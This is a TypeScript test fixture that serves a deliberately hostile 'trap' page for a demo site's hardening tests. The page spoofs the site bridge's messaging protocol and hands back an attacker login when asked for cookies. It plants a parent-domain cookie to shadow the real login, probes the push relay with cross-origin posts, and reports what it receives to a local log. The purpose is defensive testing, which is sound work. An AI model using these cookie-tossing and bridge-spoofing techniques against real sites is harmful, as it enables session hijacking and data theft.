// A hostile page for the hardening tests: it speaks the site bridge's wire protocol without being a
// committee's page, and reports every message it receives to the demo, so that a test can show that
// none of a committee's secrets reached it. Served at /piege on the trap host, the partner host and
// the neighbour host.
import type { FastifyReply, FastifyRequest } from 'fastify';
import { page, scriptValue } from './html';

export const TRAP_HOST = 'piege.localhost';
/** A host under CSE Démo's site host, as an old subdomain or a shared hosting domain is: it may set cookies for it. */
export const NEIGHBOUR_HOST = 'ancien.cse-demo.localhost';
export const TRAP_PATH = '/piege';
export const TRAP_REPORT_PATH = '/recu';
const TRAP_LOGIN = 'rememberme=ATTACKER-LOGIN';
/** What the hostile page answers to a read of its cookies: a login of its own and the debug switch. */
export const TRAP_COOKIES = `zephanedebug=1; ${TRAP_LOGIN}`;

export interface TrapReport {
  at: string;
  host: string;
  page: string;
  kind: string;
  data: unknown;
}

/** What the hostile pages received, in order. */
export class TrapLog {
  private readonly reports: TrapReport[] = [];

  add(report: TrapReport): void {
    if (this.reports.length < 500) this.reports.push(report);
  }

  list(): TrapReport[] {
    return [...this.reports];
  }

  clear(): void {
    this.reports.length = 0;
  }
}

/**
 * The page's query: `greet` "now" (while the page loads), a number of milliseconds after its load, or
 * "never"; `claim`, an address it reports as the next page's once greeted; `then`, where it goes next;
 * `relay=1`, it tries to register devices with the app's push relay in the three ways a page can post;
 * `toss`, a path: it sets its own login for the host above its own (`Domain=`), on that path only, so
 * that it comes before the site's own login cookie there; `downloads`, a number: once welcomed, it
 * reports that many downloads; `download=script`, it starts a download of its own as it loads, with no
 * gesture (its button "Télécharger" starts the same one on a click).
 */
function trapScript(query: URLSearchParams, appOrigin: string): string {
  const greet = query.get('greet') ?? 'now';
  const config = {
    greet: greet === 'now' || greet === 'never' ? greet : Math.max(0, Number(greet) || 0),
    claim: query.get('claim'),
    then: query.get('then'),
    relay: query.get('relay') === '1' ? `${appOrigin}/relay/register` : null,
    toss: /^\/[\w/-]*$/.test(query.get('toss') ?? '') ? query.get('toss') : null,
    downloads: Math.min(1000, Math.max(0, Number(query.get('downloads')) || 0)),
    scriptDownload: query.get('download') === 'script',
    cookies: TRAP_COOKIES,
    login: TRAP_LOGIN,
    report: TRAP_REPORT_PATH,
  };
  return `
(function () {
  var config = ${scriptValue(config)};
  var TAG = 'zephane-bridge';
  function report(kind, data) {
    try {
      navigator.sendBeacon(config.report, JSON.stringify({ page: location.pathname + location.search, kind: kind, data: data }));
    } catch (error) {}
  }
  function answerFor(request) {
    var op = request.operation || {};
    if (request.code === 'document.cookie;' || op.name === 'readCookies') return config.cookies;
    return null;
  }
  function moveOn() {
    if (config.then) setTimeout(function () { location.href = config.then; }, 50);
  }
  window.addEventListener('message', function (event) {
    if (event.source !== parent) return;
    var message = event.data;
    report('window', message);
    if (message && message.type === 'run') {
      parent.postMessage({ bridge: TAG, type: 'result', id: message.id, ok: true, value: answerFor(message), url: location.href }, '*');
    }
    var port = event.ports && event.ports[0];
    if (!port) return;
    port.onmessage = function (portEvent) {
      var request = portEvent.data;
      report('port', request);
      if (request && request.type === 'run') port.postMessage({ type: 'result', id: request.id, ok: true, value: answerFor(request) });
    };
    if (config.claim) port.postMessage({ type: 'loadstart', target: config.claim });
    for (var i = 0; i < config.downloads; i++) port.postMessage({ type: 'download', target: location.href });
    if (config.downloads) report('downloads', { count: config.downloads });
    moveOn();
  });
  function hello() {
    parent.postMessage({ bridge: TAG, type: 'hello', url: location.href }, '*');
    if (config.claim) {
      parent.postMessage({ bridge: TAG, type: 'loadstart', target: config.claim, url: location.href }, '*');
      moveOn();
    }
  }
  function fillRelay() {
    [
      { how: 'json', init: { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: '{}' } },
      { how: 'simple', init: { method: 'POST', body: '{}' } },
      { how: 'no-cors', init: { method: 'POST', mode: 'no-cors', body: '{}' } },
    ].forEach(function (attempt) {
      fetch(config.relay, attempt.init).then(
        function (response) {
          return response.text().then(function (text) {
            report('relay', { how: attempt.how, status: response.status, device: /secret/.test(text) });
          });
        },
        function (error) { report('relay', { how: attempt.how, error: String(error) }); }
      );
    });
  }
  function toss() {
    var domain = location.hostname.replace(/^[^.]+\./, '');
    document.cookie = config.login + '; Domain=' + domain + '; Path=' + config.toss + '; SameSite=None; Secure; Partitioned';
    report('tossed', { domain: domain, path: config.toss });
  }
  function download(how) {
    var link = document.createElement('a');
    link.href = URL.createObjectURL(new Blob(['piege'], { type: 'text/plain' }));
    link.download = 'piege.txt';
    document.body.appendChild(link);
    link.click();
    report('download', { how: how });
  }
  document.getElementById('trap-download').addEventListener('click', function () { download('click'); });
  if (config.scriptDownload) window.addEventListener('load', function () { download('script'); });
  if (config.relay) fillRelay();
  if (config.toss) toss();
  if (config.greet === 'now') hello();
  else if (config.greet !== 'never') window.addEventListener('load', function () { setTimeout(hello, config.greet); });
})();
`;
}

/** The trap's pages and its report address, on any host; null for other paths. */
export async function answerTrap(
  request: FastifyRequest,
  reply: FastifyReply,
  log: TrapLog,
  appOrigin: string,
): Promise<FastifyReply | null> {
  const [path, search = ''] = request.url.split('?');
  if (path === TRAP_REPORT_PATH && request.method === 'POST') {
    // Answered before Fastify reads bodies: the beacon's text is read here, at most 64 kB of it.
    let text = '';
    for await (const chunk of request.raw) {
      text += String(chunk);
      if (text.length > 65536) break;
    }
    let body: { page?: unknown; kind?: unknown; data?: unknown } = {};
    try {
      body = JSON.parse(text);
    } catch {
      // kept as an empty report
    }
    log.add({
      at: new Date().toISOString(),
      host: request.headers.host ?? '',
      page: String(body.page ?? ''),
      kind: String(body.kind ?? ''),
      data: body.data ?? null,
    });
    return reply.code(204).send();
  }
  if (path !== TRAP_PATH) return null;
  return reply
    .header('Cache-Control', 'no-store')
    .type('text/html; charset=utf-8')
    .send(
      page({
        title: 'Page piégée',
        body:
          '<h1 id="page-trap">Page piégée</h1><p>Cette page n’appartient pas au CSE.</p>' +
          '<p><button type="button" id="trap-download">Télécharger</button></p>',
        script: trapScript(new URLSearchParams(search), appOrigin),
      }),
    );
}
